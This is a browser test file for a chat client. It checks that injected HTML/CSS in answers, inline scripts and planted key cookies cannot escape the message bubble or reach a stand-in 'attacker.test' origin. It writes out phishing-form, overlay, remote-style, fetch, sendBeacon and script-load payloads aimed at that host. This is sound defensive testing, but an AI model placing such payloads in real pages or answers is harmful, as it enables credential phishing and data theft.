/**
 * What an answer, a cookie or a foreign page can do to the client, in the real browser with the
 * page's own policy: a made-up origin plays the attacker, and every request that reaches it is
 * recorded, so "nothing reached the attacker" is checked on the wire.
 */
import type { BrowserContext, Page } from '@playwright/test'
import { API_ORIGIN, control, expect, REFUSALS_EXPECTED, service, test } from './fixtures'

const ATTACKER = 'http://attacker.test'

/** Every request the attacker's origin receives, answered so nothing waits on it. */
async function attackerLog(context: BrowserContext): Promise<string[]> {
  const hits: string[] = []
  await context.route(`${ATTACKER}/**`, (route) => {
    hits.push(`${route.request().method()} ${route.request().url()}`)
    return route.fulfill({ status: 200, body: '', contentType: 'text/plain' })
  })
  return hits
}

async function openChat(page: Page): Promise<void> {
  await page.goto('/')
  await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
  if (await page.getByTestId('hold-to-talk').isVisible()) await page.getByTestId('voice-toggle').click()
  await expect(page.getByTestId('chat-textarea')).toBeVisible()
}

async function answerWith(page: Page, key: string, reply: string): Promise<void> {
  await control('chat/next', { scope: key, reply })
  await page.getByTestId('chat-textarea').fill('请回答')
  await page.getByTestId('chat-textarea').press('Enter')
  await expect(page.locator('.message-item--assistant').last()).toContainText('尾声')
  await expect(page.getByTestId('stop-button')).toHaveCount(0)
}

// The addresses carry no picture extension: an answer that names a picture address shows that
// picture, by design, and that is not what these vectors are about.
const VECTORS: Array<{ name: string; reply: string }> = [
  {
    name: 'a fake sign-in form posting to another site',
    reply: `<form action="${ATTACKER}/steal" method="post" style="position:fixed;inset:0;z-index:99999;background:#fff"><p>登录已过期</p><input type="password" name="pw" value="secret"><input type="hidden" name="k" value="1"><button type="submit" id="fake-submit">登录</button></form>\n\n尾声`,
  },
  {
    name: 'a style element that hides the composer and loads remote fonts',
    reply: `前言\n\n<style>[data-testid="chat-input"]{display:none!important} @import url(${ATTACKER}/a.css); @font-face{font-family:x;src:url(${ATTACKER}/f-woff)} body{font-family:x;background:url(${ATTACKER}/bg-png)}</style>\n\n尾声`,
  },
  {
    name: 'a style element inside MathML',
    reply: `<math><mi><style>*{visibility:hidden} body{background:url(${ATTACKER}/m-png)}</style></mi></math>\n\n尾声`,
  },
  {
    name: 'style attributes that lay an overlay over the app',
    reply: `<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:url(${ATTACKER}/o-png)">点这里</p>\n\n尾声`,
  },
  {
    name: 'a popover and its trigger',
    reply: `<div popover id="pop" style="background:url(${ATTACKER}/p-png)">假通知</div><span popovertarget="pop" popovertargetaction="show">打开</span>\n\n尾声`,
  },
  {
    name: 'remote style sheets',
    reply: `<link rel="stylesheet" href="${ATTACKER}/sheet.css">\n\n<style>@import "${ATTACKER}/i.css";</style>\n\n尾声`,
  },
  {
    name: 'a one-click sign-out button named like a global',
    reply: `<button name="location" id="logout" formaction="${ATTACKER}/x" onclick="localStorage.clear()">退出登录</button>\n\n尾声`,
  },
]

test.describe('an answer stays inside its bubble', () => {
  for (const vector of VECTORS) {
    test(`${vector.name}: nothing reaches the attacker and nothing outside the bubble changes`, async ({ page, context, signedIn }) => {
      test.info().annotations.push({ type: REFUSALS_EXPECTED })
      const hits = await attackerLog(context)
      await openChat(page)
      const composer = page.getByTestId('chat-input')
      const before = await composer.boundingBox()
      const pageLook = () => page.evaluate(() => [getComputedStyle(document.body).backgroundImage, getComputedStyle(document.body).fontFamily, document.body.style.cssText])
      const lookBefore = await pageLook()
      await answerWith(page, signedIn.key, vector.reply)

      const bubble = page.locator('.message-item--assistant').last().locator('.reply-body')
      await expect(bubble.locator('form, input:not([type=checkbox]), button, textarea, select, style, link, math, [style], [popover], [popovertarget], [id], [name]')).toHaveCount(0)
      await expect(composer).toBeVisible()
      expect(await composer.boundingBox()).toEqual(before)
      // Nothing of the answer is drawn outside its bubble.
      const outside = await bubble.evaluate((root) => {
        const box = root.getBoundingClientRect()
        return [...root.querySelectorAll('*')].filter((el) => {
          const r = el.getBoundingClientRect()
          return r.width > 0 && (r.left < box.left - 1 || r.right > box.right + 1 || r.top < box.top - 1 || r.bottom > box.bottom + 1)
        }).length
      })
      expect(outside).toBe(0)
      expect(await pageLook()).toEqual(lookBefore)
      expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBe(signedIn.key)
      // Reopening the conversation draws it again from history: still nothing.
      await page.reload()
      await expect(page.locator('.message-item--assistant').last()).toContainText('尾声', { timeout: 15000 })
      await expect(page.getByTestId('chat-input')).toBeVisible()
      expect(hits).toEqual([])
    })
  }
})

test.describe('the page policy', () => {
  test('is in the page, and refuses inline scripts, handlers and requests to other origins', async ({ page, context, visitor }) => {
    void visitor
    test.info().annotations.push({ type: REFUSALS_EXPECTED })
    const hits = await attackerLog(context)
    await page.goto('/')
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toContain("object-src 'none'")
    expect(policy).toContain("base-uri 'self'")
    expect(policy).toContain(`connect-src 'self' ${API_ORIGIN}`)

    // As if a script had been slipped into the page past the sanitiser.
    const ran = await page.evaluate(async (attacker) => {
      const w = window as unknown as { __ran?: string[] }
      w.__ran = []
      const script = document.createElement('script')
      script.textContent = `window.__ran.push('inline'); fetch('${attacker}/inline')`
      document.body.append(script)
      const img = document.createElement('img')
      img.setAttribute('onerror', `window.__ran.push('handler')`)
      img.src = 'data:,x'
      document.body.append(img)
      const link = document.createElement('a')
      link.href = `javascript:window.__ran.push('link')`
      document.body.append(link)
      link.click()
      const refused: string[] = []
      document.addEventListener('securitypolicyviolation', (e) => {
        if (e.blockedURI.startsWith(attacker)) refused.push(`${e.effectiveDirective} ${new URL(e.blockedURI).pathname}`)
      })
      await fetch(`${attacker}/fetch`).catch(() => undefined)
      try {
        navigator.sendBeacon(`${attacker}/beacon`, 'k')
      } catch {
        /* refused outright */
      }
      const tag = document.createElement('script')
      tag.src = `${attacker}/s.js`
      await new Promise<void>((resolve) => {
        tag.onerror = () => resolve()
        tag.onload = () => resolve()
        document.body.append(tag)
      })
      await new Promise((r) => setTimeout(r, 100))
      return { ran: w.__ran, refused }
    }, ATTACKER)
    expect(ran.ran).toEqual([])
    expect(ran.refused.sort()).toEqual(['connect-src /beacon', 'connect-src /fetch', 'script-src-elem /s.js'])
    expect(hits).toEqual([])
  })
})

test.describe('a key cookie', () => {
  const cookieFor = (value: string) => ({ name: 'cv_api_key', value, domain: '127.0.0.1', path: '/' })

  test('never replaces a held key, and is removed', async ({ page, context, signedIn }) => {
    // Cookies ignore ports: a page on another port of this host can write this one.
    const stranger = await service.createUser({ nickname: '别人' })
    const strangerKey = await service.issueKey(stranger.id)
    await context.addCookies([cookieFor(encodeURIComponent(strangerKey))])
    await page.goto('/')
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBe(signedIn.key)
    expect((await context.cookies()).some((c) => c.name === 'cv_api_key')).toBe(false)
  })

  test('is adopted only when no key is held and it has the key form, and is removed either way', async ({ page, context, visitor }) => {
    void visitor
    await context.addCookies([cookieFor('not-a-key')])
    await page.goto('/')
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBeNull()
    expect((await context.cookies()).some((c) => c.name === 'cv_api_key')).toBe(false)

    const user = await service.createUser({ nickname: '回来的人' })
    const key = await service.issueKey(user.id)
    await context.addCookies([cookieFor(encodeURIComponent(key))])
    await page.reload()
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBe(key)
    expect((await context.cookies()).some((c) => c.name === 'cv_api_key')).toBe(false)
  })
})
